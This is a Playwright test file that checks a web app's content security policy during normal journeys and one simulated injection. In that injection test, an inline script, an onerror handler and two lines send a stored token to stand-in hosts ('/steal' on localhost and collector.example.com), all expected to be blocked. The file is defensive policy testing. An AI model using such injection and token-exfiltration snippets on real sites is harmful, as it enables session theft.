/*
 * Loads the built app in a browser that enforces its content policy and collects each refusal the
 * app's document reports. The listener goes in before navigation, so refusals during start-up are
 * caught too. Two journeys use the app normally and expect an empty list at the end; the one
 * between them provokes refusals and expects a fixed set. Together they show that the policy is
 * neither too loose nor too strict for these uses.
 */
import { expect, test, type Page } from '@playwright/test';
import { simSettings } from '../sim/settings';

// The built page carries a content policy: only its own scripts run, and it talks only to the
// addresses of its build. These journeys show the policy refusing what an injection would try,
// and the app working under it.

const port = simSettings.backendPort;
/**
 * Host and port both matter here: `localhost` with the same port is a different origin to the
 * browser, which the injection test relies on.
 */
const backend = `http://127.0.0.1:${port}/`;
const route = (page: Page, name: string) => page.locator(`.route[data-route="${name}"]`);

interface Violation {
  /**
   * The effective directive, which can be narrower than the one written in the policy, such as
   * `script-src-elem` where the policy says `script-src`.
   */
  directive: string;
  blocked: string;
}

/** Records every refusal of the policy in the app's page, from before the first script. */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    // Init scripts run in frames as well; this leaves embedded pages without a recorder of their
    // own.
    if (window !== window.top) return;
    // Made anew at each load of the document, so a reload would lose what was gathered before.
    (window as any).__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as any).__violations.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
}

const violations = (page: Page): Promise<Violation[]> =>
  page.evaluate(() => (window as any).__violations as Violation[]);

async function openApp(page: Page): Promise<void> {
  await recordViolations(page);
  await page.goto('/');
  await page.waitForFunction(() => (window as any).__nav !== undefined);
}

test('a first start runs under the policy: the privacy page, consent, the landing page', async ({
  page,
}) => {
  await recordViolations(page);
  await page.goto('/');
  const policy = page.locator('meta[http-equiv="Content-Security-Policy"]');
  // The semicolon right after `'self'` pins the script sources to that one entry; an added
  // `'unsafe-inline'` would break the match.
  await expect(policy).toHaveAttribute(
    'content',
    new RegExp(`script-src 'self';.*connect-src 'self' blob: http://127\\.0\\.0\\.1:${port} `),
  );

  const dialog = page.getByRole('dialog', { name: '个人信息保护指引' });
  await expect(dialog).toBeVisible();
  await expect(
    dialog.frameLocator('iframe[title="privacy"]').getByText('我们收集的信息'),
  ).toBeVisible();
  await dialog.getByRole('button', { name: '同意' }).click();
  await expect(page.getByTestId('landing')).toBeVisible({ timeout: 8000 });
  await expect(route(page, '/loginregister')).toBeVisible();
  expect(await violations(page)).toEqual([]);
});

test('an injected script does not run and nothing reaches another origin, not even the token', async ({
  page,
}) => {
  await openApp(page);
  // Stored as JSON, so the quotes belong to the value and show up again as `%22` in the blocked
  // address below.
  await page.evaluate(() => localStorage.setItem('pref.token', JSON.stringify('secret-token')));
  const outcome = await page.evaluate(
    async ({ allowed, port }) => {
      const w = window as any;
      const token = localStorage.getItem('pref.token') ?? '';
      // An inline script, and a handler attribute in markup, as an injection would add them.
      const script = document.createElement('script');
      // If allowed, an inline script runs as soon as it is appended, so `__ran` would be set by
      // the next statement.
      script.textContent = 'window.__ran = "script"';
      document.head.append(script);
      // Markup inserted this way does not run script elements, but handler attributes do work. The
      // empty data address is no picture, so its error event would fire the handler.
      document.body.insertAdjacentHTML(
        'beforeend',
        '<img id="x" src="data:," onerror="window.__ran = \'handler\'">',
      );
      // Sending the token elsewhere: a request, and a picture address.
      let elsewhere = 'sent';
      // With `no-cors`, a missing cross-origin permission cannot make the request fail, so the
      // rejection points to the policy and not to the server's headers.
      try {
        await fetch(`http://localhost:${port}/steal?t=${encodeURIComponent(token)}`, {
          mode: 'no-cors',
        });
      } catch (e) {
        elsewhere = (e as Error).name;
      }
      // A refused picture throws nothing here; it shows only in the recorded violations.
      new Image().src = `https://collector.example.com/p.gif?t=${encodeURIComponent(token)}`;
      // The backend of the build is still reachable.
      const own = await fetch(`${allowed}h5/app/course.html`, { mode: 'no-cors' }).then(
        () => 'reached',
        (e: Error) => e.name,
      );
      return { ran: w.__ran ?? null, elsewhere, own };
    },
    { allowed: backend, port },
  );
  expect(outcome).toEqual({ ran: null, elsewhere: 'TypeError', own: 'reached' });

  // Violation events arrive later and in no promised order, hence the polling and the sorting.
  // Exactly four are expected, one for each attempt; the request to the build's backend adds none.
  await expect
    .poll(async () => (await violations(page)).map((v) => v.directive).sort())
    .toEqual(['connect-src', 'img-src', 'script-src-attr', 'script-src-elem']);
  // The handler was refused, not merely late.
  expect(await page.evaluate(() => (window as any).__ran ?? null)).toBeNull();
  const blocked = (await violations(page)).map((v) => v.blocked);
  expect(blocked).toContain(`http://localhost:${port}/steal?t=%22secret-token%22`);
  expect(blocked.some((b) => b.startsWith('https://collector.example.com/'))).toBe(true);
});

test('the web view works under the policy: a generated page with a picture, and an H5 page', async ({
  page,
}) => {
  await openApp(page);
  const body = `<p id="news">新品发布</p><img id="pic" src="${backend}files/news/pic.png">`;
  // With `body` set, the `url` argument carries the markup itself and not an address.
  await page.evaluate((url) => {
    void (window as any).__nav.toNamed('/webviewPage', {
      arguments: { title: '新闻详情', url, body: true },
    });
  }, body);
  const frame = page.frameLocator('.route[data-route="/webviewPage"] iframe');
  await expect(frame.locator('#news')).toHaveText('新品发布');
  await expect(frame.locator('#container')).toHaveCSS('font-size', '16px');
  // A broken picture also counts as complete but has a natural width of 0, so only a width above 0
  // proves that it loaded.
  await expect
    .poll(() =>
      frame.locator('#pic').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth),
    )
    .toBeGreaterThan(0);

  // Without `body`, the same argument is a real address. Were the first web view still in the
  // document, the frame locator would match two frames and fail.
  await page.evaluate((url) => {
    void (window as any).__nav.offAllNamed('/webviewPage', {
      arguments: { title: '新手教程', url },
    });
  }, `${backend}h5/app/course.html`);
  await expect(
    page.frameLocator('.route[data-route="/webviewPage"] iframe').getByRole('heading'),
  ).toHaveText('新手教程');
  // Both pages were opened without reloading the app, so this one list covers them both.
  expect(await violations(page)).toEqual([]);
});
